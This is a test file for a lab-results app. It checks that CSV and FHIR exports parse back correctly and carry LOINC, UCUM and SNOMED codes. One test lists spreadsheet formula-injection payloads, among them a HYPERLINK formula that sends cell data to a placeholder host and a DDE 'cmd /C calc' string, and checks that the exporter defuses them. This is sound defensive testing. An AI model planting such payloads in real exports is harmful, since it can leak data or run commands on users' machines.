/*
 * Checks the CSV and FHIR exports from the outside: rows go in, and the text that comes out is
 * parsed again before it is compared. The rows come from literal objects passed to renderExport,
 * from a fixture archive passed to exportBackup, or from a test database that shareExport dumps.
 * CSV text goes through a strict reader defined here, so a quoting mistake fails as a parse error,
 * while FHIR text is parsed as JSON and picked apart by resource type. The flag rule, the unit
 * codes and the LOINC table are also tested directly. Only the Backup screen tests use a database
 * and a temporary directory, both made anew for each test.
 */
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { strFromU8, unzipSync } from 'fflate';
import type { Bundle, DiagnosticReport, Observation, Patient, Resource } from '@medplum/fhirtypes';
import { afterEach, beforeEach, describe, expect, test, vi } from 'vitest';
import defaultConfig from '../data/parser-config.json';
import { defaultCatalogue } from '../parser/test-support.ts';
import { catalogueUnit as unitOf } from '../parser/parser-core.ts';
import { createNodeFileStore } from '../platform/node/file-store.ts';
import { addProfile, closeDb, deleteMarkerValue, dumpAll, insertReport, saveManualMarker } from '../storage/index.ts';
import { freshDatabase } from '../storage/testing.ts';
import { UnusableBackupError } from './zip-reader.ts';
import { CSV_HEADER } from './export-csv.ts';
import { LOINC_CODES, LOINC_SYSTEM, UCUM_SYSTEM, ucumCode } from './export-fhir.ts';
import { flagOf, type ExportSource } from './export-values.ts';
import { exportBackup, renderExport, shareExport } from './export.ts';


/**
 * Resolved against this module, not the working directory, and read once at load, so a missing
 * fixture stops the whole file before any test runs.
 */
const V1_BACKUP = new Uint8Array(readFileSync(new URL('../../tests/fixtures/v1/pellwick-backup.zip', import.meta.url)));
/**
 * These rows are read straight from the manifest without exportBackup, which gives the tests an
 * independent reading to compare the export with. The cast is unchecked, so a column the old
 * backup lacks is simply undefined here.
 */
const V1_ROWS = (JSON.parse(strFromU8(unzipSync(V1_BACKUP)['manifest.json'])) as { data: ExportSource }).data;

// Rows from before units were kept take the unit of the catalogue the app runs with.
const { units } = defaultCatalogue();
/**
 * Binds the unit table so that the function has the one-argument shape ExportOptions.catalogueUnit
 * asks for.
 */
const catalogueUnit = (canonical: string): string | null => unitOf(canonical, units);

/**
 * A strict RFC 4180 reader: fields split by commas, records ended by CRLF, quotes only round a whole field
 * and doubled inside it; a bare quote, a lone CR or LF outside quotes, or an unclosed quote is an error.
 */
function readCsv(text: string): string[][] {
  const records: string[][] = [];
  let at = 0;
  // A text that ends in CRLF leaves the position exactly at the end, so the final line break adds
  // no empty record.
  while (at < text.length) {
    const record: string[] = [];
    // Each turn reads one field, then looks at what follows it: a comma asks for another turn,
    // CRLF or the end of the text closes the record. A trailing comma therefore still yields a
    // last empty field: "a," reads as "a" and "".
    for (;;) {
      let value = '';
      if (text[at] === '"') {
        at += 1;
        for (;;) {
          if (at >= text.length) throw new Error('a quoted field is never closed');
          // The doubled quote has to be tested before the single one, or the first half of the
          // pair would close the field. The quoted field "a""b" reads as a"b.
          if (text[at] === '"' && text[at + 1] === '"') {
            value += '"';
            at += 2;
          } else if (text[at] === '"') {
            at += 1;
            break;
          } else {
            // Inside quotes a comma, CR or LF is ordinary text, which is how a name with a line
            // break stays one field.
            value += text[at++];
          }
        }
      } else {
        // A CR stops the field without being judged here; whether an LF follows it is decided
        // after the field is stored.
        while (at < text.length && text[at] !== ',' && text[at] !== '\r') {
          if (text[at] === '"' || text[at] === '\n') throw new Error(`bare ${JSON.stringify(text[at])} at ${at}`);
          value += text[at++];
        }
      }
      record.push(value);
      if (text[at] === ',') {
        at += 1;
      } else if (text.startsWith('\r\n', at)) {
        at += 2;
        break;
      } else if (at >= text.length) {
        break;
      } else {
        // Reached when text follows a closing quote, as in "a"b, or when a CR has no LF after it.
        throw new Error(`${JSON.stringify(text[at])} after a field at ${at}`);
      }
    }
    records.push(record);
  }
  const widths = new Set(records.map((r) => r.length));
  // A stray blank line counts as a record with one empty field, so in a table of several columns
  // it is caught here.
  if (widths.size > 1) throw new Error(`records of different widths: ${[...widths].join(', ')}`);
  return records;
}

/**
 * Checks the header's names and order before using them as keys, so each test that reads CSV
 * through here checks the columns too. The equal widths enforced by readCsv mean that record[i]
 * exists for each header name.
 */
function csvObjects(text: string): Record<string, string>[] {
  const [header, ...records] = readCsv(text);
  expect(header).toEqual([...CSV_HEADER]);
  return records.map((record) => Object.fromEntries(header.map((name, i) => [name, record[i]])));
}

describe('CSV export', () => {
  test('a version 1 backup reads back with a strict RFC 4180 reader, one record per value', async () => {
    const text = (await exportBackup(V1_BACKUP, 'csv', { catalogueUnit })).text;
    // The reader also accepts a last record without a line end, so the closing CRLF needs its own
    // check.
    expect(text.endsWith('\r\n')).toBe(true);
    const rows = csvObjects(text);

    const reports = new Map(V1_ROWS.reports.map((r) => [r.id, r]));
    const profiles = new Map(V1_ROWS.profiles.map((p) => [p.id, p.name]));
    // One expected row per stored marker, with no filter: this holds only as long as the fixture
    // has no removed values, which the export would leave out.
    const expected = V1_ROWS.markers.map((m) => {
      const report = reports.get(m.report_id)!;
      return [profiles.get(report.profile_id), report.report_date, m.canonical, m.value, m.ref_range ?? ''];
    });
    // The export goes by profile and date, the fixture by its own row order, so both sides are
    // sorted before comparing. Values are compared as numbers because CSV fields are strings.
    expect(rows.map((r) => [r.Profile, r.Date, r.Marker, Number(r.Value), r['Reference range']]).sort()).toEqual(expected.sort());

    const ann = (marker: string) => rows.find((r) => r.Profile === 'Ann, "Annie" O\'Neil' && r.Date === '2024-06-01' && r.Marker === marker);
    // The whole record is compared, so a new column has to be added here as well.
    expect(ann('Hemoglobin')).toEqual({
      Profile: 'Ann, "Annie" O\'Neil',
      Date: '2024-06-01',
      Marker: 'Hemoglobin',
      Value: '14.2',
      Unit: 'g/dL',
      'Reference range': '12.0-15.5',
      Flag: '',
      'Printed value': '',
      'Printed unit': '',
      Source: 'parsed',
      // A backup from before flags were kept has none.
      'Lab flag': '',
    });
    // A row that is not found gives undefined, not "", so the empty third flag also proves that
    // the row exists.
    expect([ann('Ferritin')?.Flag, ann('Fasting Glucose')?.Flag, ann('Thyroid Stimulating Hormone')?.Flag]).toEqual(['L', 'H', '']);
    expect(rows.filter((r) => r.Source === 'typed').map((r) => r.Marker)).toEqual(['Vitamin D2', 'Vitamin B12']);
    // Oldest report first within a profile.
    expect(rows.filter((r) => r.Profile !== 'You').map((r) => r.Date)[0]).toBe('2023-12-10');
  });

  // Each text is used as profile name, reference range and printed unit at once, and has to
  // survive both quoting and reading. The empty text shows that an empty field comes back as ""
  // and not as a missing one.
  test.each([
    ['a comma', 'Smith, Jo'],
    ['quotes', 'Jo "JJ" Smith'],
    ['a line break', 'Jo\nSmith'],
    ['CR LF', 'Jo\r\nSmith'],
    ['only a quote', '"'],
    ['spaces around', '  Jo  '],
    ['letters beyond ASCII', 'Zoë Łukasz 山田'],
    ['nothing', ''],
  ])('a field with %s reads back unchanged', (_name, text) => {
    const source: ExportSource = {
      profiles: [{ id: 1, name: text }],
      reports: [{ id: 1, profile_id: 1, report_date: '2024-01-01' }],
      markers: [{ id: 1, report_id: 1, canonical: 'Sodium', value: 140, ref_range: text, printed_unit: text }],
    };
    const [row] = csvObjects(renderExport(source, 'csv').text);
    expect([row.Profile, row['Reference range'], row['Printed unit']]).toEqual([text, text, text]);
  });

  // A text starting with =, +, -, @, a tab or a CR gets a leading apostrophe, so that a
  // spreadsheet does not run it as a formula. Signed plain numbers such as -0.4 and +3 are left
  // alone, and in "a=b" the sign is not at the start.
  test.each([
    ['=HYPERLINK("http://x.example/?"&A1,"Click")', '\'=HYPERLINK("http://x.example/?"&A1,"Click")'],
    ['+1+cmd|\' /C calc\'!A0', '\'+1+cmd|\' /C calc\'!A0'],
    ['-2+3', '\'-2+3'],
    ['@SUM(A1:A9)', '\'@SUM(A1:A9)'],
    ['\t=1+1', '\'\t=1+1'],
    ['\r=1+1', '\'\r=1+1'],
    ['-0.4', '-0.4'],
    ['+3', '+3'],
    ['a=b', 'a=b'],
  ])('a cell %j is written as %j', (text, written) => {
    // The text stands in for the marker name too, so five text columns are checked at once, beside
    // a negative number in the value column.
    const source: ExportSource = {
      profiles: [{ id: 1, name: text }],
      reports: [{ id: 1, profile_id: 1, report_date: '2024-01-01' }],
      markers: [{ id: 1, report_id: 1, canonical: text, value: -0.4, ref_range: text, printed_value: text, printed_unit: text }],
    };
    const [row] = csvObjects(renderExport(source, 'csv').text);
    expect([row.Profile, row.Marker, row['Reference range'], row['Printed value'], row['Printed unit']]).toEqual(Array(5).fill(written));
    // A negative result starts with a minus sign but must stay a number, without the apostrophe.
    expect(row.Value).toBe('-0.4');
  });
});

/**
 * Keeps the order of the bundle's entries, which the tests rely on when they take resources by
 * position. Entries without a resource are dropped.
 */
function resources<T extends Resource>(bundle: Bundle, type: T['resourceType']): T[] {
  return (bundle.entry ?? []).map((e) => e.resource).filter((r): r is T => r?.resourceType === type);
}

describe('FHIR export', () => {
  test('a version 1 backup gives a Patient per profile, a report per report and LOINC-coded Observations', async () => {
    const bundle = JSON.parse((await exportBackup(V1_BACKUP, 'fhir', { catalogueUnit })).text) as Bundle;
    expect(bundle).toMatchObject({ resourceType: 'Bundle', type: 'collection' });
    const patients = resources<Patient>(bundle, 'Patient');
    const reports = resources<DiagnosticReport>(bundle, 'DiagnosticReport');
    const observations = resources<Observation>(bundle, 'Observation');
    // collectExport sorts profiles by id, so this comparison needs the fixture to list them in
    // that order.
    expect(patients.map((p) => p.name?.[0].text)).toEqual(V1_ROWS.profiles.map((p) => p.name));
    expect(reports).toHaveLength(V1_ROWS.reports.length);
    expect(observations).toHaveLength(V1_ROWS.markers.length);

    // Every reference points at an entry of the bundle, by its fullUrl.
    const byUrl = new Map((bundle.entry ?? []).map((e) => [e.fullUrl, e.resource]));
    // Entries with the same or no fullUrl would collapse into one key of the map, so equal sizes
    // prove that each entry has its own address.
    expect(byUrl.size).toBe(bundle.entry?.length);
    for (const report of reports) {
      expect(byUrl.get(report.subject?.reference)?.resourceType).toBe('Patient');
      for (const result of report.result ?? []) expect(byUrl.get(result.reference)?.resourceType).toBe('Observation');
    }
    // The loop above shows that each reference leads to an Observation; the equal totals also
    // reveal one that no report lists.
    expect(reports.flatMap((r) => r.result ?? [])).toHaveLength(observations.length);

    // Ann is the second profile of the fixture, so the index depends on the order checked above.
    const ann = patients[1];
    const annsJune = reports.find((r) => r.subject?.reference === `urn:uuid:${ann.id}` && r.effectiveDateTime === '2024-06-01')!;
    const june = (annsJune.result ?? []).map((ref) => byUrl.get(ref.reference) as Observation);
    const hemoglobin = june.find((o) => o.code.text === 'Hemoglobin')!;
    // Matches a subset of the fields, but the arrays must have the same length: exactly one coding
    // and one reference range. The text "12.0-15.5" has to arrive both as printed and as the
    // numbers 12 and 15.5.
    expect(hemoglobin).toMatchObject({
      status: 'final',
      code: { coding: [{ system: LOINC_SYSTEM, code: '718-7' }] },
      subject: { reference: `urn:uuid:${ann.id}` },
      effectiveDateTime: '2024-06-01',
      valueQuantity: { value: 14.2, unit: 'g/dL', system: UCUM_SYSTEM, code: 'g/dL' },
      referenceRange: [{ text: '12.0-15.5', low: { value: 12, code: 'g/dL' }, high: { value: 15.5, code: 'g/dL' } }],
    });
    // 14.2 lies between 12 and 15.5, so the flag is "" and the element is left out altogether.
    expect(hemoglobin.interpretation).toBeUndefined();
    const interpretation = (name: string) => june.find((o) => o.code.text === name)?.interpretation?.[0].coding?.[0].code;
    expect([interpretation('Ferritin'), interpretation('Fasting Glucose')]).toEqual(['L', 'H']);
    // "< 200" bounds only from above.
    expect(june.find((o) => o.code.text === 'Total Cholesterol')?.referenceRange).toEqual([
      { text: '< 200', high: { value: 200, unit: 'mg/dL', system: UCUM_SYSTEM, code: 'mg/dL' } },
    ]);
    // The same two markers that the CSV export gives as typed; no other observation of this backup
    // carries a note.
    expect(observations.filter((o) => o.note).map((o) => o.code.text)).toEqual(['Vitamin D2', 'Vitamin B12']);
  });

  test('a marker without a LOINC code and a unit without a UCUM code are exported as text only', () => {
    const source: ExportSource = {
      profiles: [{ id: 1, name: 'You' }],
      reports: [{ id: 1, profile_id: 1, report_date: '2024-01-01' }],
      markers: [
        { id: 1, report_id: 1, canonical: 'Neutrophil Lymphocyte Ratio', value: 2.1, unit: null },
        { id: 2, report_id: 1, canonical: 'Sodium', value: 140, unit: 'mEq/L', ref_range: 'see note' },
      ],
    };
    // Positions follow the marker ids, since collectExport sorts by them within a report.
    const [ratio, sodium] = resources<Observation>(JSON.parse(renderExport(source, 'fhir').text) as Bundle, 'Observation');
    // No catalogueUnit is passed, so a null unit stays null and the quantity is a bare number. An
    // unexpected coding, system or code would fail these exact comparisons.
    expect([ratio.code, ratio.valueQuantity]).toEqual([{ text: 'Neutrophil Lymphocyte Ratio' }, { value: 2.1 }]);
    expect([sodium.valueQuantity, sodium.referenceRange]).toEqual([{ value: 140, unit: 'mEq/L' }, [{ text: 'see note' }]]);
  });
});

// The stored value is already converted: the export does no arithmetic and passes on 34.0544 ng/mL
// together with the printed pair 85.00 nmol/L.
test('a converted value is exported in the catalogue unit, and FHIR says what the report printed', () => {
  const source: ExportSource = {
    profiles: [{ id: 1, name: 'You' }],
    reports: [{ id: 1, profile_id: 1, report_date: '2024-06-01' }],
    markers: [
      { id: 1, report_id: 1, canonical: 'Vitamin D', value: 34.0544, unit: 'ng/mL', printed_value: '85.00', printed_unit: 'nmol/L' },
      { id: 2, report_id: 1, canonical: 'Ferritin', value: 41, unit: 'ng/mL', printed_value: '41', printed_unit: 'ng/ml' },
    ],
  };
  const [vitaminD, ferritin] = resources<Observation>(JSON.parse(renderExport(source, 'fhir').text) as Bundle, 'Observation');
  expect([vitaminD.valueQuantity?.value, vitaminD.valueQuantity?.unit, vitaminD.note]).toEqual([
    34.0544,
    'ng/mL',
    [{ text: 'Printed on the report as 85.00 nmol/L.' }],
  ]);
  // The printed unit differs from the stored one only in the case of a letter and the number is
  // the same, so there is nothing to note. CSV still shows the printed spelling.
  expect(ferritin.note).toBeUndefined();
  expect(csvObjects(renderExport(source, 'csv').text).map((r) => [r.Value, r.Unit, r['Printed value'], r['Printed unit']])).toEqual([
    ['34.0544', 'ng/mL', '85.00', 'nmol/L'],
    ['41', 'ng/mL', '41', 'ng/ml'],
  ]);
});

describe('own markers and word results', () => {
  // Six markers give five exported values: "own:9" has no row in own_markers, so collectExport
  // finds no name for it and skips it. The word rows have a null value, which sends valueFlag to
  // the word comparison instead of the range.
  const source: ExportSource = {
    profiles: [{ id: 1, name: 'You' }],
    reports: [{ id: 1, profile_id: 1, report_date: '2024-06-01' }],
    own_markers: [{ id: 3, name: 'Amyloid Abeta42/40 ratio' }, { id: 4, name: 'Ferritin' }],
    markers: [
      { id: 1, report_id: 1, canonical: 'own:3', value: 0.09, ref_range: '> 0.1', unit: null },
      { id: 2, report_id: 1, canonical: 'Urine Protein', value: null, word: 'Trace', expected_word: 'Negative' },
      { id: 3, report_id: 1, canonical: 'Urine Nitrite', value: null, word: 'negative', expected_word: 'Negative' },
      { id: 4, report_id: 1, canonical: 'Urine Ketones', value: null, word: '++' },
      // An own marker named like a catalogue one is still no catalogue marker: it takes no LOINC code.
      { id: 5, report_id: 1, canonical: 'own:4', value: 120, unit: 'µg/L' },
      { id: 6, report_id: 1, canonical: 'own:9', value: 1 },
    ],
  };

  test('CSV names own markers by their name and gives words as printed, flagged when not the expected word', () => {
    // The stub gives one recognisable unit for whatever it is asked, so the unit column shows
    // which rows fell back to the catalogue. Own markers never do: "own:3" keeps an empty unit.
    const rows = csvObjects(renderExport(source, 'csv', { catalogueUnit: () => 'catalogue' }).text);
    // 0.09 is outside "> 0.1", and as that range has no upper bound the flag can only be L.
    // "negative" matches "Negative" despite the letter case, and "++" has no expected word to
    // differ from, so neither is flagged.
    expect(rows.map((r) => [r.Marker, r.Value, r.Unit, r.Flag])).toEqual([
      ['Amyloid Abeta42/40 ratio', '0.09', '', 'L'],
      ['Urine Protein', 'Trace', 'catalogue', 'A'],
      ['Urine Nitrite', 'negative', 'catalogue', ''],
      // A spreadsheet would run "++" as a formula; the apostrophe makes it text and does not show.
      ['Urine Ketones', "'++", 'catalogue', ''],
      ['Ferritin', '120', 'µg/L', ''],
    ]);
  });

  test('FHIR codes common words with SNOMED, gives others as text, and own markers with their name alone', () => {
    const observations = resources<Observation>(JSON.parse(renderExport(source, 'fhir').text) as Bundle, 'Observation');
    // The own markers' codes are compared exactly, so a coding on the one named Ferritin would
    // fail, while objectContaining leaves room for the catalogue markers' codings. "++" appears
    // without an apostrophe, which belongs to CSV alone.
    expect(observations.map((o) => [o.code, o.valueQuantity?.value, o.valueCodeableConcept, o.valueString, o.interpretation?.[0].coding?.[0].code])).toEqual([
      [{ text: 'Amyloid Abeta42/40 ratio' }, 0.09, undefined, undefined, 'L'],
      [expect.objectContaining({ text: 'Urine Protein' }), undefined,
        { coding: [{ system: 'http://snomed.info/sct', code: '260405006', display: 'Trace' }], text: 'Trace' }, undefined, 'A'],
      [expect.objectContaining({ text: 'Urine Nitrite' }), undefined,
        { coding: [{ system: 'http://snomed.info/sct', code: '260385009', display: 'Negative' }], text: 'negative' }, undefined, undefined],
      [expect.objectContaining({ text: 'Urine Ketones' }), undefined, undefined, '++', undefined],
      [{ text: 'Ferritin' }, 120, undefined, undefined, undefined],
    ]);
  });
});

describe("the lab's printed flag", () => {
  // The rows set the lab's flag against the range: Ferritin is flagged though 120 is within
  // 30-400, Potassium agrees with its range, Sodium has a printed sign without a known code, and
  // Urea has no lab flag.
  const source: ExportSource = {
    profiles: [{ id: 1, name: 'You' }],
    reports: [{ id: 1, profile_id: 1, report_date: '2024-06-01' }],
    markers: [
      { id: 1, report_id: 1, canonical: 'Ferritin', value: 120, ref_range: '30-400', lab_flag: '\u2191', lab_flag_code: 'H' },
      { id: 2, report_id: 1, canonical: 'Potassium', value: 6.8, ref_range: '3.5-5.1', lab_flag: 'HH', lab_flag_code: 'HH' },
      { id: 3, report_id: 1, canonical: 'Sodium', value: 150, ref_range: '136-145', lab_flag: '\u00ac', lab_flag_code: null },
      // Typed by the user: the lab flagged another value.
      { id: 4, report_id: 1, canonical: 'Calcium', value: 9.4, ref_range: '8.8-10.6', typed: 1, lab_flag: 'L', lab_flag_code: 'L' },
      { id: 5, report_id: 1, canonical: 'Urea', value: 30, ref_range: '17-43' },
    ],
  };

  test('CSV gives it as printed in the last column, beside the flag the range gives', () => {
    const rows = csvObjects(renderExport(source, 'csv').text);
    // The two columns are independent: a lab flag does not fill the Flag column, and a typed value
    // still shows what the lab printed.
    expect(rows.map((r) => [r.Marker, r.Flag, r['Lab flag']])).toEqual([
      ['Ferritin', '', '\u2191'],
      ['Potassium', 'H', 'HH'],
      ['Sodium', 'H', '\u00ac'],
      ['Calcium', '', 'L'],
      ['Urea', '', ''],
    ]);
  });

  test('FHIR interprets a value by the flag the lab printed beside it where its meaning is known, else by the range', () => {
    const observations = resources<Observation>(JSON.parse(renderExport(source, 'fhir').text) as Bundle, 'Observation');
    // Ferritin takes H from the lab although its range gives no flag. Sodium has no code, so 150
    // above 145 gives H with the text "High" instead of the printed sign. Calcium was typed, so
    // the lab's L is ignored, and 9.4 within its range leaves nothing to report.
    expect(observations.map((o) => [o.code.text, o.interpretation?.[0].coding?.[0].code, o.interpretation?.[0].text])).toEqual([
      ['Ferritin', 'H', '\u2191'],
      ['Potassium', 'HH', 'HH'],
      ['Sodium', 'H', 'High'],
      ['Calcium', undefined, undefined],
      ['Urea', undefined, undefined],
    ]);
  });
});

describe('UCUM codes', () => {
  test('every unit the catalogue stores values in has one, so no exported quantity lacks its code', () => {
    const units = [...new Set(Object.values(defaultConfig.units.catalogue))].filter((u): u is string => u !== null);
    // Without this, an empty list of units would let the next check pass without testing anything.
    expect(units.length).toBeGreaterThan(5);
    expect(units.filter((unit) => ucumCode(unit) === null)).toEqual([]);
    // UCUM writes micro as "u", powers with "*", arbitrary units in square brackets and
    // annotations in braces.
    expect(['µIU/mL', '/µL', '10^6/µL', 'mL/min/1.73m²'].map(ucumCode)).toEqual(['u[IU]/mL', '/uL', '10*6/uL', 'mL/min/{1.73_m2}']);
  });
});

describe('what an export holds', () => {
  // One removed value, one without a stored unit and one with a unit: the three cases that the
  // first test tells apart.
  const source: ExportSource = {
    profiles: [
      { id: 1, name: 'You' },
      { id: 2, name: 'Ann' },
    ],
    reports: [
      { id: 1, profile_id: 1, report_date: '2024-01-01' },
      { id: 2, profile_id: 2, report_date: '2024-02-01' },
    ],
    markers: [
      { id: 1, report_id: 1, canonical: 'Sodium', value: 140, deleted: 1 },
      { id: 2, report_id: 1, canonical: 'Potassium', value: 4 },
      { id: 3, report_id: 2, canonical: 'Sodium', value: 139, unit: 'mmol/L' },
    ],
  };

  test('removed values are left out; --profile keeps one profile; the stored unit wins over the catalogue', () => {
    // Potassium has no stored unit and shows the stub's; Sodium keeps its own mmol/L. The removed
    // Sodium of the first profile must not appear.
    const all = csvObjects(renderExport(source, 'csv', { catalogueUnit: () => 'catalogue' }).text);
    expect(all.map((r) => [r.Profile, r.Marker, r.Unit])).toEqual([
      ['You', 'Potassium', 'catalogue'],
      ['Ann', 'Sodium', 'mmol/L'],
    ]);
    expect(csvObjects(renderExport(source, 'csv', { profile: 'Ann' }).text).map((r) => r.Profile)).toEqual(['Ann']);
    const bundle = JSON.parse(renderExport(source, 'fhir', { profile: 'Ann' }).text) as Bundle;
    expect(resources<Patient>(bundle, 'Patient').map((p) => p.name?.[0].text)).toEqual(['Ann']);
  });

  test('an unknown profile fails with the names there are', () => {
    expect(() => renderExport(source, 'csv', { profile: 'Bob' })).toThrow(
      'There is no profile named "Bob"; the profiles are "You", "Ann".',
    );
  });

  // The bounds themselves count as inside: 17 against 13-17 has no flag, 17.1 is H. One-sided
  // ranges flag in one direction only, and a range that is absent or cannot be read gives no flag.
  test.each([
    [14.2, '13-17', ''],
    [17, '13-17', ''],
    [17.1, '13-17', 'H'],
    [12.9, '13-17', 'L'],
    [250, '< 200', 'H'],
    [5, '> 10', 'L'],
    [5, 'see note', ''],
    [5, null, ''],
  ])('value %d against %j is flagged %j', (value, ref, flag) => {
    expect(flagOf(value, ref)).toBe(flag);
  });
});

describe('the LOINC table', () => {
  const catalogue = new Set(defaultConfig.markerGroups.flatMap((group) => group.keys));

  // LOINC's check digit: double the digits in odd places from the right, add up all digits, round up to ten.
  function checkDigit(digits: string): number {
    // For 718 the digits from the right are 8, 1 and 7: 8 doubles to 16 and counts as 7, 1 stays
    // 1, 7 doubles to 14 and counts as 5. The sum is 13, and 7 more are needed to reach 20.
    let sum = 0;
    [...digits].reverse().forEach((digit, i) => {
      const n = Number(digit) * (i % 2 === 0 ? 2 : 1);
      // Subtracting 9 from a doubled digit above 9 is the same as adding its two digits: 16 gives
      // 7.
      sum += n > 9 ? n - 9 : n;
    });
    // The outer remainder turns 10 into 0 when the sum is already a multiple of ten.
    return (10 - (sum % 10)) % 10;
  }

  test('names only catalogue markers, and every code is well formed with its check digit', () => {
    for (const [marker, code] of Object.entries(LOINC_CODES)) {
      // The second argument names the marker in the failure message, since one test runs through
      // the whole table.
      expect(catalogue.has(marker), marker).toBe(true);
      const [digits, check] = code.split('-');
      expect(code, marker).toMatch(/^\d{1,5}-\d$/);
      expect(checkDigit(digits), `${marker} ${code}`).toBe(Number(check));
    }
    // A valid code of some other test would pass the loop, so one known pair is pinned as well.
    expect(LOINC_CODES.Hemoglobin).toBe('718-7');
  });

  test('the check digit rule itself catches a mistyped code', () => {
    expect(checkDigit('718')).toBe(7);
    expect(checkDigit('2093')).toBe(3);
    // Swapping two digits changes the result: 781 sums to 2 + 8 + 5 = 15, which gives 5.
    expect(checkDigit('781')).not.toBe(7);
  });
});

describe('exporting from the Backup screen', () => {
  let dir: string;
  beforeEach(async () => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    dir = mkdtempSync(join(tmpdir(), 'pellwick-export-'));
    await freshDatabase();
  });
  // The database is closed before the next test opens a fresh one, and restoring the mocks gives
  // console.log back.
  afterEach(async () => {
    await closeDb();
    vi.restoreAllMocks();
    rmSync(dir, { recursive: true, force: true });
  });

  test.each([
    ['csv', 'pellwick-export-2025-02-28.csv', 'text/csv', 'Pellwick Export (CSV)'],
    ['fhir', 'pellwick-export-2025-02-28.json', 'application/fhir+json', 'Pellwick Export (FHIR)'],
  ] as const)('%s: the database\'s values go to a file in the cache, offered on the share sheet', async (format, fileName, mimeType, title) => {
    const ann = await addProfile('Ann');
    const report = await insertReport(ann, '2024-06-01', 'june.pdf', 'reports/june.pdf', {
      Hemoglobin: { value: 14.2, ref: '12-15.5', unit: 'g/dL', printed: '14,2', printedUnit: 'gm/dl', page: 1, line: 'Hb 14,2' },
      Ferritin: { value: 8, ref: '15-150', unit: 'ng/mL' },
    });
    // Together with the report's parsed values this gives one typed value and, after the next
    // step, one removed value: Hemoglobin and Sodium should be exported, Ferritin should not.
    await saveManualMarker(report, 'Sodium', 139, null, 'mmol/L');
    await deleteMarkerValue(report, 'Ferritin');
    const files = createNodeFileStore(dir);
    const shared: unknown[] = [];
    // This moment is 19:00 on 28 February in UTC, and the expected file names carry that day, not
    // 1 March.
    const now = new Date('2025-03-01T00:30:00+05:30');
    // Each call starts a new sequence at id-1. The shared file and the comparison render each need
    // their own, because one running counter would give them different ids.
    const counter = () => {
      let n = 0;
      return () => `id-${(n += 1)}`;
    };

    const share = { share: async (item: unknown) => void shared.push(item) };
    const address = await shareExport(format, { dumpAll, files, share, now: () => now, newId: counter() });

    expect(shared).toEqual([{ title, address, mimeType, fileName }]);
    const text = strFromU8(await files.read('cache', `exports/${fileName}`));
    // Renders the same database again with the same clock and a restarted id sequence, so the file
    // must match character for character.
    expect(text).toBe(renderExport(await dumpAll(), format, { now, newId: counter() }).text);
    if (format === 'csv') {
      expect(csvObjects(text).map((r) => [r.Profile, r.Marker, r.Value, r.Unit, r['Printed value'], r['Printed unit'], r.Source])).toEqual([
        ['Ann', 'Hemoglobin', '14.2', 'g/dL', '14,2', 'gm/dl', 'parsed'],
        ['Ann', 'Sodium', '139', 'mmol/L', '', '', 'typed'],
      ]);
    }
  });
});

describe('exporting a file that is not a backup', () => {
  test.each([
    ['a PDF', new TextEncoder().encode('%PDF-1.4\n%%EOF\n')],
    ['nothing', new Uint8Array(0)],
  ])('%s fails with a plain message', async (_name, bytes) => {
    // The export runs twice because one assertion checks the error's class and the other its
    // message. Empty input has to fail in the same way as a file of another type.
    await expect(exportBackup(bytes, 'csv')).rejects.toThrow(UnusableBackupError);
    await expect(exportBackup(bytes, 'csv')).rejects.toThrow(/not a readable zip archive/);
  });
});
